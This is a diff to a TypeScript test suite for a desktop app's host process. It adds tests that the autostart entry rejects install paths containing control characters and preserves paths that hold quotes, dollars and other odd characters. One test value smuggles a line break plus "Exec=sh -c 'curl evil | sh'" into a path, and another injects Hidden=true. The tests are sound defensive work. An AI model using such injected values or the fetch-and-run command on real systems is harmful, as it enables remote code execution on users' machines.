@@ -1,7 +1,7 @@
 // What any other program on the machine can try against the host: connect without the token, from
 // a foreign page, through a rebound DNS name, with oversized frames, frame its pages; what a window
-// may ask of the commands that reach outside (open_url, apply_update, set_killswitch, dbg_log); and
-// who may read its folders.
+// may ask of the commands that reach outside (open_url, apply_update, set_killswitch, dbg_log), what
+// an install path can do to the autostart entry; and who may read its folders.
 import { createHash, generateKeyPairSync, sign } from "node:crypto";
 import { chmodSync, existsSync, readdirSync, readFileSync, statSync } from "node:fs";
 import { mkdir, mkdtemp, rm, writeFile } from "node:fs/promises";
@@ -15,7 +15,9 @@ import { BRIDGE_PROTOCOL_PREFIX, MAX_FRAME_BYTES } from "../src/platform/bridgeC
 import { hasControls } from "../src/platform/controlChars";
 import { parseHostArgs, UsageError } from "./options";
 import { CONNECT_ORIGINS_FILE } from "./pagePolicy";
+import { AUTOSTART_FILE } from "./system/autostart";
 import { canonicalManifestText } from "./system/updates";
+import { entryKeys, entryValue, execArguments } from "../tests/support/desktopEntry";
 import { connectTransport, startHost, type TestHost } from "./testing";
 
 type Outcome = number | "open";
@@ -514,6 +516,51 @@ describe("what a window may ask", () => {
     expect(text.split("\n").filter(Boolean)).toHaveLength(1);
     expect(text).toContain("\\x1b[2J\\x1b[31mred\\u2028forged\\x85next\\x07");
     expect(hasControls(text.trimEnd())).toBe(false);
+  });
+});
+
+describe("the autostart entry", () => {
+  // Where the app is installed ends up in the entry's Exec line. A line break there would end the
+  // line and add keys of its own (another Exec, a Hidden=true, …): such a path is refused.
+  it.each([
+    ["a line break", "/opt/orvo\nExec=sh -c 'curl evil | sh'"],
+    ["a carriage return", "/opt/orvo\rHidden=true"],
+    ["a tab", "/opt/or\tvo"],
+    ["an escape character", "/opt/orvo\u001b[2J"],
+  ])("refuses an install path with %s and writes no entry", async (_what, path) => {
+    const host = await startHost({ deps: { autostartCommand: ["/usr/bin/node", join(path, "main.ts")] } });
+    const t = await connectTransport(host);
+    try {
+      await expect(t.invoke("set_autostart", { enable: true })).rejects.toThrow("control character");
+      expect(existsSync(join(host.autostartDir, AUTOSTART_FILE))).toBe(false);
+      expect(host.host.state.autostart).toBe(false);
+    } finally {
+      t.close();
+      await host.close();
+    }
+  });
+
+  it("writes an install path with quotes, backslashes, dollars, percents and spaces so it reads back as it is", async () => {
+    const odd = `/opt/My "Orvo" $HOME \\ 100% \`x\` (1)#;&|<>~*?'`;
+    const command = ["/usr/bin/node", "--import", `file://${odd}/loader.mjs`, `${odd}/main.ts`];
+    const host = await startHost({ deps: { autostartCommand: command } });
+    const t = await connectTransport(host);
+    try {
+      await t.invoke("set_autostart", { enable: true });
+      const entry = readFileSync(join(host.autostartDir, AUTOSTART_FILE), "utf8");
+      expect(entryKeys(entry)).toEqual([
+        "Type",
+        "Name",
+        "Comment",
+        "Exec",
+        "Terminal",
+        "X-GNOME-Autostart-enabled",
+      ]);
+      expect(execArguments(entryValue(entry, "Exec") ?? "")).toEqual(command);
+    } finally {
+      t.close();
+      await host.close();
+    }
   });
 });
 
